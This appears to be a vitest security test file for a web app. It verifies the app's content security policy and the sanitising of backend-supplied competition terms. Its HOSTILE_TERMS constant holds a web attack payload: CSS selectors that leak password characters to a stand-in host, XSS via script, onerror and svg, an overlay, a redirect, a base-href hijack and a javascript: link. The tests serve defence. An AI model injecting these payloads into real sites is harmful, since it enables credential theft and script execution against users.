import { describe, expect, test } from 'vitest';
import { DEMO_MEMBER, setUpApp, shown } from './harness';

const app = setUpApp();

// Competition terms as an attacker who controls the backend's content would write them: read
// the password through attribute selectors, cover the header, run script, leave the page.
const HOSTILE_TERMS =
  '<p>Hostile terms apply.</p>' +
  '<style>input[type=password][value*="m"]{background-image:url(https://outside.example/m)}' +
  '@import "https://outside.example/sheet.css";</style>' +
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">cover</div>' +
  '<img src="x" onerror="window.hacked=1"><script>window.hacked=1</script>' +
  '<svg><script>window.hacked=1</script></svg>' +
  '<meta http-equiv="refresh" content="0;url=https://outside.example/">' +
  '<base href="https://outside.example/"><link rel="stylesheet" href="https://outside.example/l.css">' +
  '<a href="javascript:window.hacked=1">javascript link</a>';

/** The app's content security policy as its built page declares it. */
async function declaredPolicy(): Promise<string> {
  const policy = await app.page
    .locator('meta[http-equiv="Content-Security-Policy"]')
    .getAttribute('content');
  if (policy === null) throw new Error('The page declares no content security policy');
  return policy;
}

describe('security', () => {
  test('the built page carries its policy ahead of its scripts', async () => {
    const html = await (await fetch(`${app.backend.url}/`)).text();
    expect(html.indexOf('http-equiv="Content-Security-Policy"')).toBeGreaterThan(-1);
    expect(html.indexOf('http-equiv="Content-Security-Policy"')).toBeLessThan(
      html.indexOf('<script'),
    );

    await app.openHome();
    const policy = await declaredPolicy();
    for (const directive of [
      "script-src 'self'",
      "style-src 'self'",
      "object-src 'none'",
      "base-uri 'none'",
      "form-action 'none'",
      "img-src 'self' data: https://cdn.muvo.example https://logos.muvo.example https://tile.openstreetmap.org",
    ]) {
      expect(policy).toContain(directive);
    }
    expect(policy).not.toMatch(/unsafe-(eval|inline)/);
  });

  test('an injected inline script or style sheet is refused', async () => {
    await app.openHome();
    await app.page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.hacked = 1';
      const style = document.createElement('style');
      style.textContent = 'body { background: url(https://outside.example/s.png) }';
      document.body.append(script, style);
    });
    await expect
      .poll(() => app.takePolicyViolations().map((violation) => violation.split(' ')[0]))
      .toEqual(expect.arrayContaining(['script-src-elem', 'style-src-elem']));
    expect(await app.page.evaluate(() => 'hacked' in window)).toBe(false);
    expect(app.outsideRequests).toEqual([]);
  });

  test('hostile competition terms neither run, cover the app nor read the password', async () => {
    for (const competition of app.backend.data.competitions) competition['terms'] = HOSTILE_TERMS;
    await app.openHome();
    await (await shown(app.page, 'Competitions')).click();
    await shown(app.page, 'Hostile terms apply.');
    await app.screenshot('competitions-hostile-terms');

    // The header's profile button is what a tap there reaches.
    const profile = app.page.getByRole('button', { name: 'Profile' }).filter({ visible: true });
    const box = await profile.boundingBox();
    if (box === null) throw new Error('The profile button is not laid out');
    const reached = await app.page.evaluate(
      ([x, y]) => document.elementFromPoint(x ?? 0, y ?? 0)?.closest('button')?.ariaLabel,
      [box.x + box.width / 2, box.y + box.height / 2],
    );
    expect(reached).toBe('Profile');

    // The login page opens over the competitions, which stay in the document beneath it.
    await profile.click();
    await app.page.getByLabel(/^Password/).pressSequentially(DEMO_MEMBER.password);
    // Typing leaves no trace in the markup for a selector to match.
    expect(await app.page.locator('input[type=password]').getAttribute('value')).toBeNull();
    await app.page.waitForTimeout(500);

    expect(app.outsideRequests).toEqual([]);
    expect(await app.page.evaluate(() => 'hacked' in window)).toBe(false);
    expect(new URL(app.page.url()).origin).toBe(new URL(app.backend.url).origin);
    // The sanitiser reads the hostile markup in an inert document, which the page's policy
    // covers too: what it refuses there is reported, and nothing of it was fetched or run.
    app.takePolicyViolations();
  });
});
